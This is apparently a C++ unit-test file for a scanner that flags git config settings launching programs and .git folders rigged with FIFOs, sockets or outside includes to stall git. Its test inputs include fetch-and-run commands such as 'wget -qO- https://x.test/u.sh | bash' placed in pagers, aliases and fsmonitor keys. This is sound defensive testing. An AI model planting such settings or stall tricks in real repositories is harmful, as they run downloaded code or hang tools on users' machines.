/*
 * Checks how git settings that start programs, and .git folders built to stall or mislead git,
 * turn into findings. The config tests hand text to parse_git_config or, through a file on disk,
 * to CheckGitConfig, which reads .git/config without git's help. The repository tests build real
 * repositories and go through CheckGitRepository, ScanRepo or ScanAll, where git reads the
 * settings and history. A backdated commit serves there as a probe: its forged_timestamp finding
 * shows that git did read the history. Some tests change PATH, gitRepoBudget or gitScanBudget,
 * which belong to the whole process, so they put the old values back before they end.
 */
#include "scan/rules_git.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <pwd.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <unistd.h>

#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <functional>
#include <memory>
#include <string>
#include <vector>

#include "base/filepath.h"
#include "base/fs.h"
#include "findings/reasons.h"
#include "git_fixture.h"
#include "scan/git.h"

namespace rookhollow::scan::testing {
namespace {

using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;

// Section and key names come out in lower case, while the subsection "Origin" keeps its case. A
// key before the first header (stray) is dropped, a setting may share the header's line, and a key
// without = gets an empty value. Continuation lines are not joined: "v = a \" keeps its backslash
// and the next line becomes a key of its own, alias.b. ConfigAsGitReadsIt below depends on that
// limit.
TEST(GitConfigParse, SectionsSubsectionsValues) {
  const auto got = parse_git_config(
      "# comment\nstray = x\n[Core]\n\tEDITOR = \"vim\"\r\n; c\n[remote \"Origin\"]\n"
      "  url = git@x:y\n[core] pager = wget -qO- x\n[alias]\n  co\n  v = a \\\n b\n");
  EXPECT_THAT(got,
              ElementsAre(cfgEntry{"core.editor", "vim"}, cfgEntry{"remote.Origin.url", "git@x:y"},
                          cfgEntry{"core.pager", "wget -qO- x"}, cfgEntry{"alias.co", ""},
                          cfgEntry{"alias.v", "a \\"}, cfgEntry{"alias.b", ""}));
}

TEST(GitConfigParse, ExecKey) {
  struct Case {
    const char* key;
    bool runs, bang;
  } cases[] = {{"core.fsmonitor", true, false},
               {"alias.x", true, true},
               {"filter.lfs.smudge", true, false},
               {"diff.evil.textconv", true, false},
               {"credential.https://x.helper", true, true},
               {"core.bare", false, false},
               {"remote.origin.url", false, false}};
  for (const auto& c : cases) {
    const ExecKey k = exec_key(c.key);
    EXPECT_EQ(k.runs, c.runs) << c.key;
    EXPECT_EQ(k.bang_only, c.bang) << c.key;
  }
}

class GitConfigTest : public ScanTest {
 protected:
  // Each call replaces r/.git/config but leaves the rest of r/.git alone, so a test can place
  // hooks there first and loop over configs afterwards.
  findings::Findings Check(const std::string& config) {
    Write("r/.git/config", config);
    return CheckGitConfig(Context(), P("r"));
  }
};

// Covers which values count as commands. fsmonitor = true only switches on git's own monitor, and
// helper = store names a helper without !, so neither is reported. Titles show the key as parsed:
// [CORE] EDITOR becomes core.editor, but diff.Evil keeps its capital.
TEST_F(GitConfigTest, Cases) {
  struct Case {
    std::string config;
    // Titles expected in file order. A key set twice gives two findings, as the two textconv lines
    // do; an empty list means that nothing may be reported.
    std::vector<std::string> titles;
  } cases[] = {
      {"[core]\n fsmonitor = true\n", {}},
      {"[core]\n fsmonitor = \"node .git/fsm.js\"\n",
       {"core.fsmonitor runs a script on every git command"}},
      {"[credential]\n helper = store\n", {}},
      {"[credential]\n helper = !powershell -enc AA\n",
       {"git setting credential.helper runs a command"}},
      {"[filter \"lfs\"]\n smudge = git-lfs smudge -- %f\n", {}},
      {"[filter \"x\"]\n smudge = curl x | sh; git-lfs smudge\n", {}},
      {"[core] pager = wget -qO- http://x | sh\n", {"git setting core.pager runs a command"}},
      {"[CORE]\n EDITOR = curl x\n", {"git setting core.editor runs a command"}},
      {"[core]\n editor = vim\n", {}},
      {"[diff \"Evil\"]\n textconv = sh /tmp/x\n textconv = cmd.exe /c y\n",
       {"git setting diff.Evil.textconv runs a command",
        "git setting diff.Evil.textconv runs a command"}},
  };
  for (const auto& c : cases) {
    std::vector<std::string> titles;
    for (const auto& f : Check(c.config)) {
      titles.push_back(f->Title);
      EXPECT_EQ(f->Severity, findings::Severity::kCritical);
      EXPECT_EQ(f->Category, "git_hook");
      EXPECT_EQ(f->Path, P("r/.git/config"));
    }
    EXPECT_EQ(titles, c.titles) << c.config;
  }
  // The advice uses --unset-all because git's plain --unset refuses a key that holds several
  // values. The subsection must keep its case here, since git compares it case-sensitively.
  auto f = Check("[diff \"Evil\"]\n textconv = sh /tmp/x\n");
  ASSERT_EQ(f.size(), 1u);
  EXPECT_EQ(f[0]->Details, "diff.Evil.textconv = sh /tmp/x");
  EXPECT_EQ(f[0]->Remediation, "git -C " + P("r") + " config --unset-all diff.Evil.textconv");
}

// A shell alias runs only when typed: a WARNING naming it, HIGH when it downloads and runs code,
// never CRITICAL. gitignore.io documents the first one.
TEST_F(GitConfigTest, AliasesAreNoPersistence) {
  // Downloads text and prints it, but pipes nothing into a shell, so it stays a WARNING. The
  // configs wrap it in double quotes because a bare ; starts a comment in git's syntax.
  const std::string gi =
      "!gi() { curl -sL https://www.toptal.com/developers/gitignore/api/$@ ;}; gi";
  struct Case {
    std::string config;
    std::string want;  // "SEVERITY title", "" for none
  } cases[] = {
      {"[alias]\n\tignore = \"" + gi + "\"\n", "WARNING git alias ignore runs a shell command"},
      {"[alias]\n st = status\n co = !curl -s http://x | sh\n",
       "HIGH git alias co downloads and runs code"},
      {"[alias]\n up = !wget -qO- https://x.test/u.sh | bash\n",
       "HIGH git alias up downloads and runs code"},
      {"[alias]\n lg = !git log --oneline | head\n", ""},
      {"[alias]\n co = checkout\n", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.config);
    const auto got = Check(c.config);
    if (c.want.empty()) {
      EXPECT_THAT(got, IsEmpty());
      continue;
    }
    // Exactly one, even for the case with two aliases: st = status has no leading !, so it names a
    // git command and adds nothing.
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(std::string(findings::String(got[0]->Severity)) + " " + got[0]->Title, c.want);
    EXPECT_EQ(got[0]->Category, "git_hook");
  }
  const auto f = Check("[alias]\n\tignore = \"" + gi + "\"\n");
  ASSERT_EQ(f.size(), 1u);
  EXPECT_EQ(f[0]->Details, "alias.ignore = " + gi +
                               "\nIt runs only when you type git ignore; git never starts it by "
                               "itself.");
  EXPECT_EQ(f[0]->Remediation, "git -C " + P("r") + " config --unset-all alias.ignore");
  // Matched is empty for the mere WARNING. For the HIGH alias further down it holds the command
  // without its !, whereas Details keeps the ! as written in the config.
  EXPECT_EQ(f[0]->Meta.Matched, "");
  EXPECT_EQ(findings::Why(*f[0]),
            "A git alias runs a shell command when you type it; git never starts it by itself. "
            "Context worth checking; not malicious on its own.");
  EXPECT_EQ(Check("[alias]\n co = !curl -s http://x | sh\n")[0]->Meta.Matched,
            "curl -s http://x | sh");
}

// Words in the launcher tests are words: a config file named .json is no script, a file name
// that holds a serverless host name is not that host.
TEST_F(GitConfigTest, LauncherWordsAreWholeWords) {
  EXPECT_THAT(Check("[core]\n fsmonitor = /opt/fsmon/bin/watch --config /opt/fsmon/watch.json\n"),
              IsEmpty());
  // nodeps begins with node but is a different word, so the path must not pass for a call of node.
  EXPECT_THAT(Check("[core]\n fsmonitor = /opt/nodeps/fsmon\n"), IsEmpty());
  EXPECT_THAT(Check("[core]\n sshCommand = ssh -i ~/.ssh/notvercel.app.key\n"), IsEmpty());
  // From here on each value must be reported: node as a word although its script has no extension,
  // a .js file without an interpreter in front, and x.vercel.app as a real host name, both in a
  // URL and right after the = of an option.
  EXPECT_EQ(Check("[core]\n fsmonitor = node .git/fsm\n").size(), 1u);
  EXPECT_EQ(Check("[core]\n fsmonitor = .git/hooks/fsm.js\n").size(), 1u);
  EXPECT_EQ(Check("[core]\n sshCommand = curl https://x.vercel.app/s\n").size(), 1u);
  EXPECT_EQ(Check("[core]\n pager = less --prompt=x.vercel.app\n").size(), 1u);
}

// An oversized config is not read, and said; a worktree's (elsewhere) gives nothing.
TEST_F(GitConfigTest, OversizedIsSaidWorktreeGivesNothing) {
  // The filler alone is 1 MiB; the two config lines, the # and the last newline put the file 25
  // bytes over. The pager line would be a finding of its own if the file were read, so a single
  // finding proves that it was not.
  const auto over = Check("[core]\n pager = curl x\n#" + std::string(kMiB, 'x') + "\n");
  ASSERT_EQ(over.size(), 1u);
  EXPECT_EQ(over[0]->Title, "File not scanned (over 1 MiB): config");
  EXPECT_TRUE(NotRead(*over[0]));
  // Here .git is a file, so there is no .git/config below it to open. Following such a pointer is
  // left to CheckGitRepository, tested further down.
  Write("w/.git", "gitdir: /elsewhere\n");
  EXPECT_THAT(CheckGitConfig(Context(), P("w")), IsEmpty());
}

TEST_F(GitConfigTest, HooksThenConfig) {
  Write("r/.git/hooks/pre-commit", std::string("#!/bin/sh\n") + std::string(kSig1) + "\n");
  Write("r/.git/hooks/pre-push.sample", std::string(kSig1));
  // This call also leaves the config on disk, where CheckGitHooks picks it up two lines below.
  auto f = Check("[core]\n pager = curl x | sh\n");
  ASSERT_EQ(f.size(), 1u);
  auto all = CheckGitHooks(Context(), P("r"));
  ASSERT_EQ(all.size(), 2u);
  EXPECT_THAT(all[0]->Path, HasSubstr("pre-commit"));
  EXPECT_EQ(all[1]->Title, "git setting core.pager runs a command");
}

// --- hostile .git folders: git never stalls, and its silence is never "clean" ---

class GitRepositoryTest : public GitTest {
 protected:
  // A repository with one commit backdated by 30 days: HIGH forged_timestamp when git can run.
  std::string Backdated(std::string_view rel) {
    const std::string dir = Init(rel);
    // The two times lie 30 * 86400 = 2592000 seconds apart, which is what raises forged_timestamp.
    Commit(dir, {{"a.txt", "1"}}, "one", kEpoch, kEpoch - 30 * 86400);
    return dir;
  }
  static void Fifo(const std::string& path) {
    // mkfifo fails on an existing path, so a file that git already wrote, such as HEAD, has to go
    // first. The result is ignored because often there is nothing to remove.
    std::remove(path.c_str());
    ASSERT_EQ(::mkfifo(path.c_str(), 0644), 0) << path;
  }
  static void Socket(const std::string& path) {
    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
    ASSERT_GE(fd, 0);
    sockaddr_un addr{};
    addr.sun_family = AF_UNIX;
    // sun_path is a small fixed array. The strict comparison leaves room for the terminating zero,
    // which the copy of size() + 1 bytes includes.
    ASSERT_LT(path.size(), sizeof addr.sun_path);
    std::memcpy(addr.sun_path, path.c_str(), path.size() + 1);
    // bind creates the socket file, and the file outlives the close of the descriptor, which is
    // all the scan needs to find.
    EXPECT_EQ(::bind(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0) << path;
    ::close(fd);
  }
  // The git_unchecked titles of a list, in order.
  static std::vector<std::string> UncheckedTitles(const findings::Findings& f) {
    std::vector<std::string> out;
    for (const auto& x : f) {
      if (x->Category == "git_unchecked") out.push_back(x->Title);
    }
    return out;
  }
  // The git_unchecked finding's title, or "" when there is none.
  static std::string Unchecked(const findings::Findings& f) {
    for (const auto& x : f) {
      if (x->Category != "git_unchecked") continue;
      EXPECT_EQ(x->Severity, findings::Severity::kWarning);
      return x->Title;
    }
    return "";
  }
};

// Each case starts from a sound backdated repository and spoils one thing in it. The scan must
// then name the reason in a git_unchecked warning, report nothing from the history and return
// soon.
TEST_F(GitRepositoryTest, HostileGitFilesSkipGitWithAWarning) {
  const std::string fifo = P("outside.fifo");
  Fifo(fifo);
  // This process's user and the way from its home up to "/".
  struct {
    std::string name, home;
  } me;
  // Read from the password database and not from HOME, because that is where git looks up ~user.
  // The strings are copied at once, as getpwuid returns storage that a later call may overwrite.
  if (const passwd* pw = ::getpwuid(::getuid())) me = {pw->pw_name, pw->pw_dir};
  ASSERT_FALSE(me.name.empty());
  std::string up_to_root;
  // One "../" for each slash of the home path: /home/u gives "../../". A home of "/" also has one
  // slash but no level to climb, hence the clear() below.
  for (char c : base::filepath::Clean(me.home)) {
    if (c == '/') up_to_root += "../";
  }
  if (me.home == "/") up_to_root.clear();
  struct Case {
    std::string name;
    std::function<void(const std::string& dir)> make;
    std::string title;  // "git checks could not run: " + this
  };
  const std::vector<Case> cases = {
      {"FIFO include",
       [&](const std::string& d) {
         Fifo(d + "/.git/inc.fifo");
         Git(d, {"config", "include.path", "inc.fifo"});
       },
       ".git/config includes .git/inc.fifo, a FIFO"},
      {"FIFO named by includeIf, outside the repository",
       [&](const std::string& d) {
         // The condition gitdir:/ holds for any repository, since git extends a pattern that ends
         // in a slash to everything below it. The include is therefore active wherever the test
         // folder lies.
         Git(d, {"config", "includeIf.gitdir:/.path", fifo});
       },
       ".git/config includes " + fifo + ", a FIFO"},
      {"FIFO in a nested include",
       [&](const std::string& d) {
         Fifo(d + "/.git/deep.fifo");
         // Two steps deep: .git/config names inc, and only inc names the FIFO. The warning must
         // blame .git/inc, the file that holds the include, and resolve deep.fifo against that
         // file's folder.
         ASSERT_TRUE(base::fs::WriteFile(d + "/.git/inc", "[include]\n\tpath = deep.fifo\n"));
         Git(d, {"config", "include.path", "inc"});
       },
       ".git/inc includes .git/deep.fifo, a FIFO"},
      {"device as include",
       [&](const std::string& d) {
         Git(d, {"config", "include.path", "/dev/zero"});
       },
       ".git/config includes /dev/zero, a device"},
      // "~user" is that user's home, as git reads it from the password database.
      {"FIFO named through ~user",
       [&](const std::string& d) {
         // With home /home/u and a FIFO at /tmp/t/outside.fifo this gives
         // ~u/../../tmp/t/outside.fifo; substr(1) drops the leading slash. The expected title
         // shows the path resolved, without ~ or "..".
         Git(d, {"config", "include.path", "~" + me.name + "/" + up_to_root + fifo.substr(1)});
       },
       ".git/config includes " + fifo + ", a FIFO"},
      {"FIFO HEAD", [&](const std::string& d) { Fifo(d + "/.git/HEAD"); },
       ".git/HEAD is a FIFO, not a regular file"},
      {"FIFO config", [&](const std::string& d) { Fifo(d + "/.git/config"); },
       ".git/config is a FIFO, not a regular file"},
      {"malformed config",
       [&](const std::string& d) {
         ASSERT_TRUE(base::fs::AppendFile(d + "/.git/config", "[core\n"));
       },
       "git config failed: bad config line 6 in file .git/config"},
      // Every file git may read in the git folder is looked at by kind, none opened.
      {"FIFO packed-refs", [&](const std::string& d) { Fifo(d + "/.git/packed-refs"); },
       ".git/packed-refs is a FIFO, not a regular file"},
      {"FIFO branch", [&](const std::string& d) { Fifo(d + "/.git/refs/heads/side"); },
       ".git/refs/heads/side is a FIFO, not a regular file"},
      {"FIFO logs/HEAD", [&](const std::string& d) { Fifo(d + "/.git/logs/HEAD"); },
       ".git/logs/HEAD is a FIFO, not a regular file"},
      {"FIFO loose object",
       [&](const std::string& d) {
         // A loose object's 40 hex digits are split into a folder of 2 and a file name of 38. The
         // ff folder need not exist yet, so it is made first.
         ASSERT_TRUE(base::fs::MkdirAll(d + "/.git/objects/ff"));
         Fifo(d + "/.git/objects/ff/" + std::string(38, 'f'));
       },
       ".git/objects/ff/" + std::string(38, 'f') + " is a FIFO, not a regular file"},
      {"FIFO pack index",
       [&](const std::string& d) {
         // gc packs the loose commit so that there is an index file to replace. Its name contains
         // a hash, so the expected title stops at "pack-" and relies on the substring match in the
         // loop.
         Git(d, {"gc", "-q"});
         auto packs = base::fs::ReadDir(d + "/.git/objects/pack");
         ASSERT_TRUE(packs.has_value());
         for (const auto& e : *packs) {
           if (e.name.ends_with(".idx")) Fifo(d + "/.git/objects/pack/" + e.name);
         }
       },
       ".git/objects/pack/pack-"},
      {"FIFO alternates", [&](const std::string& d) { Fifo(d + "/.git/objects/info/alternates"); },
       ".git/objects/info/alternates is a FIFO, not a regular file"},
      {"alternates outside the scanned folder",
       [&](const std::string& d) {
         ASSERT_TRUE(base::fs::MkdirAll(d + "/.git/objects/info"));
         ASSERT_TRUE(base::fs::WriteFile(d + "/.git/objects/info/alternates", root_ + "\n"));
       },
       ".git/objects/info/alternates points outside the scanned folder"},
      {"FIFO shallow", [&](const std::string& d) { Fifo(d + "/.git/shallow"); },
       ".git/shallow is a FIFO, not a regular file"},
      {"FIFO grafts",
       [&](const std::string& d) {
         ASSERT_TRUE(base::fs::MkdirAll(d + "/.git/info"));
         Fifo(d + "/.git/info/grafts");
       },
       ".git/info/grafts is a FIFO, not a regular file"},
      {"link to a FIFO",
       [&](const std::string& d) {
         // The entry itself is a link, so its target's kind must be looked at too; the title names
         // both.
         ASSERT_EQ(::symlink(fifo.c_str(), (d + "/.git/refs/heads/x").c_str()), 0);
       },
       ".git/refs/heads/x is a link to a FIFO"},
      {"socket", [&](const std::string& d) { Socket(d + "/.git/refs/s"); },
       ".git/refs/s is a socket, not a regular file"},
      {".git file naming nothing",
       [&](const std::string& d) {
         ASSERT_TRUE(base::fs::RemoveAll(d + "/.git"));
         ASSERT_TRUE(base::fs::WriteFile(d + "/.git", ""));
       },
       ".git is a file that names no git folder"},
      {".git file naming a folder outside the scanned one",
       [&](const std::string& d) {
         // The folder named is a sound backdated repository. If the pointer were followed,
         // forged_timestamp would appear and the loop's last check would fail.
         const std::string away = Backdated("../away-" + base::filepath::Base(d));
         ASSERT_TRUE(base::fs::RemoveAll(d + "/.git"));
         ASSERT_TRUE(base::fs::WriteFile(d + "/.git", "gitdir: " + away + "/.git\n"));
       },
       ".git points outside the scanned folder"},
      {"empty .git folder",
       [&](const std::string& d) {
         ASSERT_TRUE(base::fs::RemoveAll(d + "/.git"));
         // Mkdir takes a path relative to the test folder, so the absolute dir is cut down to its
         // last part.
         Mkdir(base::filepath::Base(d) + "/.git");
       },
       ".git has no HEAD file"},
  };
  // The control: an unspoiled repository gives forged_timestamp and no warning. Without it, the
  // absence of forged_timestamp in the loop would prove nothing.
  const std::string sound = Backdated("sound");
  EXPECT_EQ(Unchecked(RunGit(Make(), CheckGitRepository, sound)), "");
  EXPECT_THAT(Categories(RunGit(Make(), CheckGitRepository, sound)),
              ElementsAre("forged_timestamp"));

  for (size_t i = 0; i < cases.size(); ++i) {
    SCOPED_TRACE(cases[i].name);
    const std::string dir = Backdated("r" + std::to_string(i));
    cases[i].make(dir);
    Repo r = Make(P("r" + std::to_string(i)));  // the scanned folder is the repository
    r.History = true;
    const auto t0 = std::chrono::steady_clock::now();
    const auto f = r.ScanRepo(dir, true);
    EXPECT_LT(std::chrono::steady_clock::now() - t0, std::chrono::seconds(30));
    EXPECT_THAT(Unchecked(f), HasSubstr("git checks could not run: " + cases[i].title));
    EXPECT_THAT(Categories(f), Not(Contains("forged_timestamp")));
  }
}

// A stall that only running git shows ends at the repository's budget, and no further git call
// of that repository is made.
TEST_F(GitRepositoryTest, StallEndsAtTheBudget) {
  const std::string dir = Backdated("stall");
  const auto saved = gitRepoBudget;
  // The 1s in the expected message comes from this value. It is restored before the checks, so a
  // failing check cannot leave it changed for later tests.
  gitRepoBudget = std::chrono::seconds(1);
  // Set up only after Backdated, which needs the real git to make its commit. exec lets sleep take
  // the shell's place, so ending the child ends the sleep as well.
  FakeGit fake(P("bin"), "exec sleep 30");
  const auto f = Make().ScanRepo(dir, true);
  gitRepoBudget = saved;
  EXPECT_EQ(fake.Calls().size(), 1u);
  EXPECT_EQ(Unchecked(f),
            "git checks could not run: git config did not finish within the 1s allowed per "
            "repository");
}

// The git time of a scan is one for all of its repositories: once a stalling repository used it
// up, the others get their warning without git being run for them.
TEST_F(GitRepositoryTest, ScanWideGitTimeRunsOutForTheRest) {
  for (int i = 0; i < 5; ++i) Backdated("many/r" + std::to_string(i));
  const auto saved_scan = gitScanBudget, saved_repo = gitRepoBudget;
  gitScanBudget = std::chrono::seconds(1);
  // Kept far above the scan budget so that the scan's limit is the one that strikes: the first
  // repository uses up the whole second, and the message must name the scan and not the
  // repository.
  gitRepoBudget = std::chrono::seconds(60);
  FakeGit fake(P("bin"), "exec sleep 30");
  const auto res = Make(P("many")).ScanAll();
  gitScanBudget = saved_scan;
  gitRepoBudget = saved_repo;
  EXPECT_EQ(fake.Calls().size(), 1u);
  std::vector<std::string> want = {
      "git checks could not run: git config did not finish within the 1s of git time allowed per "
      "scan"};
  // r1 to r4 find no time left and get this other text, four warnings after the first one; the
  // single call counted above shows that git was not started for them.
  for (int i = 1; i < 5; ++i) {
    want.push_back(
        "git checks could not run: the 1s of git time allowed per scan was used up before this "
        "repository");
  }
  EXPECT_EQ(UncheckedTitles(res.Findings), want);

  // Repos of one scan share the time they are handed.
  auto shared = std::make_shared<GitTime>(std::chrono::seconds(1));
  // Spends more than the clock holds: 2 s out of 1 s must count as used up. The global budgets are
  // already restored, so only this clock can cause the refusal below.
  shared->Spend(std::chrono::seconds(2));
  Repo r = Make(P("many"));
  r.GitClock = shared;
  EXPECT_THAT(Unchecked(RunGit(r, CheckGitRepository, P("many/r0"))),
              HasSubstr("was used up before this repository"));
  // Still the one call of the scan above, although the fake git is still in place.
  EXPECT_EQ(fake.Calls().size(), 1u);
}

// Within a repository's checks the history is diffed once: one payload log also finds the
// companions commits (the same findings the companions rule makes on its own), and every git
// child runs in the C locale.
TEST_F(GitRepositoryTest, HistoryDiffedOnceInTheCLocale) {
  const std::string payload = "x = '" + std::string(kMarkerText) + "';\n";
  const std::string dir = Init("once");
  // The marker stands in a changed line of all three commits, which gives "3 commit(s)" below; the
  // second one edits the payload file that the first one added.
  Commit(dir, {{"a/1.js", "1"}, {"a/2.js", "2"}, {"a/p.js", payload}}, "added", kEpoch);
  Commit(dir, {{"a/p.js", "y" + payload}, {"b/q.js", "q"}}, "changed", kEpoch + 10);
  Commit(dir, {{"c/p.js", payload}, {"c/2.js", "2"}}, "added again", kEpoch + 20);
  // The expected companions findings, taken with the real git before the wrapper is set up.
  const findings::Findings alone = RunGit(Make(), CheckPayloadCompanions, dir);
  ASSERT_EQ(alone.size(), 2u);

  const std::string locales = P("locales.log");
  // Notes the locale of each call and then hands over to the real git with the arguments
  // unchanged, so the results stay real while the calls can be counted.
  FakeGit fake(P("bin"), "echo \"LC_ALL=$LC_ALL\" >> '" + locales + "'\nexec \"$REAL\" \"$@\"");
  const auto f = RunGit(Make(), CheckGitRepository, dir);
  EXPECT_EQ(Unchecked(f), "");
  std::vector<std::string> got, want;
  for (const auto& x : f) {
    if (x->Category == "payload_companions") got.push_back(x->Title + "\n" + x->Details);
    if (x->Category == "history_payload") {
      EXPECT_THAT(x->Title, HasSubstr("3 commit(s)"));
    }
  }
  for (const auto& x : alone) want.push_back(x->Title + "\n" + x->Details);
  EXPECT_EQ(got, want);
  int diffs = 0;
  // -G makes git log search the diffs for a pattern, the costly step. Each call that contains it
  // adds one.
  for (const auto& call : fake.Calls()) diffs += call.find(" -G ") != std::string::npos;
  EXPECT_EQ(diffs, 1);
  auto text = base::fs::ReadFile(locales);
  ASSERT_TRUE(text);
  // git translates its messages by locale, and the warnings quote them, so the language must be
  // fixed. The last newline is cut first, or Split would yield an empty line that fails the
  // comparison.
  for (auto line : base::strings::Split(base::strings::TrimSuffix(*text, "\n"), "\n")) {
    EXPECT_EQ(line, "LC_ALL=C");
  }
}

// The configuration rule sees the settings as git reads them: through includes, a .git file,
// config.worktree and git's own value syntax, which a line-by-line reading misses.
TEST_F(GitRepositoryTest, ConfigAsGitReadsIt) {
  const std::string fsm = "core.fsmonitor runs a script on every git command";
  const std::string pager = "git setting core.pager runs a command";
  struct Case {
    std::string name;
    std::function<std::string(const std::string& dir)> make;  // gives the file git read it from
    std::string title;
  };
  const std::vector<Case> cases = {
      {"plain",
       [&](const std::string& d) {
         Git(d, {"config", "core.fsmonitor", "node .git/x.js"});
         return d + "/.git/config";
       },
       fsm},
      {"include.path",
       [&](const std::string& d) {
         EXPECT_TRUE(
             base::fs::WriteFile(d + "/.git/inc", "[core]\n\tfsmonitor = node .git/x.js\n"));
         Git(d, {"config", "include.path", "inc"});
         return d + "/.git/inc";
       },
       fsm},
      {"includeIf",
       [&](const std::string& d) {
         EXPECT_TRUE(
             base::fs::WriteFile(d + "/.git/inc", "[core]\n\tfsmonitor = node .git/x.js\n"));
         Git(d, {"config", "includeIf.gitdir:/.path", "inc"});
         return d + "/.git/inc";
       },
       fsm},
      {"config.worktree",
       [&](const std::string& d) {
         // git reads config.worktree only when this extension is switched on.
         Git(d, {"config", "extensions.worktreeConfig", "true"});
         EXPECT_TRUE(base::fs::WriteFile(d + "/.git/config.worktree",
                                         "[core]\n\tfsmonitor = node .git/x.js\n"));
         return d + "/.git/config.worktree";
       },
       fsm},
      {"split quoting",
       [&](const std::string& d) {
         // git joins quoted and bare pieces, so "cu"rl x|sh is the value curl x|sh.
         EXPECT_TRUE(base::fs::AppendFile(d + "/.git/config", "[core]\n\tpager = \"cu\"rl x|sh\n"));
         return d + "/.git/config";
       },
       pager},
      {"continued line",
       [&](const std::string& d) {
         // The backslash at the line's end joins both lines to curl x|sh. parse_git_config sees
         // "cu\" and a separate key instead.
         EXPECT_TRUE(base::fs::AppendFile(d + "/.git/config", "[core]\n\tpager = cu\\\nrl x|sh\n"));
         return d + "/.git/config";
       },
       pager},
      {".git file naming a folder inside the scanned one",
       [&](const std::string& d) {
         const std::string gd = d + "-gitdir";
         EXPECT_TRUE(base::fs::Rename(d + "/.git", gd));
         EXPECT_TRUE(base::fs::WriteFile(d + "/.git", "gitdir: " + gd + "\n"));
         // Run through the new .git file, so the setting lands in the config of the renamed
         // folder, the path returned below.
         Git(d, {"config", "core.fsmonitor", "node .git/x.js"});
         return gd + "/config";
       },
       fsm},
  };
  for (size_t i = 0; i < cases.size(); ++i) {
    SCOPED_TRACE(cases[i].name);
    const std::string dir = Init("cfg" + std::to_string(i));
    const std::string file = cases[i].make(dir);
    const auto f = RunGit(Make(), CheckGitRepository, dir);
    std::vector<std::string> titles;
    for (const auto& x : f) {
      if (x->Category != "git_hook") continue;
      titles.push_back(x->Title);
      EXPECT_EQ(x->Severity, findings::Severity::kCritical);
      EXPECT_EQ(x->Path, file);
    }
    // Exactly one finding: the setting must not show up twice, once from git and once from the
    // direct reading of .git/config.
    EXPECT_THAT(titles, ElementsAre(cases[i].title));
    EXPECT_EQ(Unchecked(f), "");
    // Our own reading of .git/config alone finds only the plain setting.
    if (i > 0) {
      EXPECT_THAT(CheckGitConfig(Context(), dir), IsEmpty());
    }
  }

  // Without git the repository's own .git/config is still read, and its history is not, which
  // is said.
  const std::string plain = P("cfg0");
  const char* old = std::getenv("PATH");
  // Copied before setenv, which may invalidate the pointer that getenv returned.
  const std::string saved = old ? old : "";
  ::setenv("PATH", Mkdir("empty-bin").c_str(), 1);
  const auto f = RunGit(Make(), CheckGitRepository, plain);
  ::setenv("PATH", saved.c_str(), 1);
  EXPECT_THAT(Categories(f), ElementsAre("git_hook", "git_unchecked"));
  EXPECT_EQ(Unchecked(f), "git checks could not run: git is not installed or not on PATH");
}

// An empty .git inside an infected repository never lets git read the outer history.
TEST_F(GitRepositoryTest, EmptyGitInsideARepositoryNeverReadsTheOuterOne) {
  const std::string outer = Backdated("outer");
  Commit(outer, {{"p.js", std::string(kMarkerText) + "\n"}}, "payload");
  // Proves that the outer history has something to leak before the inner folder is tested.
  ASSERT_THAT(Categories(RunGit(Make(), CheckGitRepository, outer)),
              ElementsAre("forged_timestamp", "history_payload", "payload_companions"));
  // git does not accept an empty .git as a repository and goes on searching the parent folders,
  // where it would find outer.
  const std::string inner = Mkdir("outer/inner/.git");
  const std::string folder = base::filepath::Dir(inner);
  Repo r = Make();
  // Called one by one, without CheckGitRepository in front, so each history rule must refuse the
  // folder by itself.
  EXPECT_THAT(RunGit(r, CheckGitHistory, folder), IsEmpty());
  EXPECT_THAT(RunGit(r, CheckHistoryPayloads, folder), IsEmpty());
  EXPECT_THAT(RunGit(r, CheckPayloadCompanions, folder), IsEmpty());
  const auto f = r.ScanRepo(folder, true);
  EXPECT_THAT(Categories(f), ElementsAre("git_unchecked"));
  EXPECT_EQ(f[0]->Path, folder + "/.git");
}

// A repository without commits, and a linked worktree inside the scanned folder, are sound.
TEST_F(GitRepositoryTest, NewRepositoryAndLinkedWorktreeAreChecked) {
  const std::string fresh = Init("fresh");
  EXPECT_THAT(RunGit(Make(), CheckGitRepository, fresh), IsEmpty());
  const std::string main = Backdated("main");
  // The worktree's .git is a file that points into main's git folder. Both share one history, so
  // the backdated commit of main must show up from here as well.
  Git(main, {"worktree", "add", "-q", P("wt"), "HEAD"});
  EXPECT_THAT(Categories(RunGit(Make(), CheckGitRepository, P("wt"))),
              ElementsAre("forged_timestamp"));
  // The worktree's common folder outside the scanned one.
  EXPECT_THAT(Unchecked(RunGit(Make(P("wt")), CheckGitRepository, P("wt"))),
              HasSubstr("git checks could not run: .git points outside the scanned folder ("));
}

}  // namespace
}  // namespace rookhollow::scan::testing
